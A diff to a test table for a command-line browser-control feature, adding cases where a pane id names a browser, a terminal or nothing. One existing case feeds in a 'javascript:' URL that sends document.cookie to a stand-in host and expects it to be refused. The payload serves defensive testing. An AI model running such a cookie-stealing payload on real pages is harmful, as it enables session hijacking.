@@ -36,6 +36,10 @@ describe('browser control from the command line', () => {
     ['a script address is refused', { type: 'browser', op: 'navigate', url: 'javascript:fetch("//x?"+document.cookie)' }, [], [], []],
     ['a mail address goes to the system', { type: 'browser', op: 'navigate', url: 'mailto:a@b.c' }, [], [], ['mailto:a@b.c']],
     ['a pane that shows no browser drops it', { type: 'browser', op: 'reload', paneId: 'P2' }, [], [], []],
+    ['the browser named by the id that automate answered with', { type: 'browser', op: 'navigate', url: 'https://example.com/b', paneId: 'b1' }, ['load https://example.com/b'], ['P1 b1 https://example.com/b'], []],
+    ['reload in the browser named by its own id', { type: 'browser', op: 'reload', paneId: 'b1' }, ['reload'], [], []],
+    ['a terminal named by its own id drops it', { type: 'browser', op: 'reload', paneId: 'term' }, [], [], []],
+    ['an id that names nothing drops it', { type: 'browser', op: 'reload', paneId: 'gone' }, [], [], []],
     ['an unknown operation drops it', { type: 'browser', op: 'eval', url: 'x' }, [], [], []],
   ])('%s', (_name, message, calls, stored, external) => {
     const seen: string[] = [];
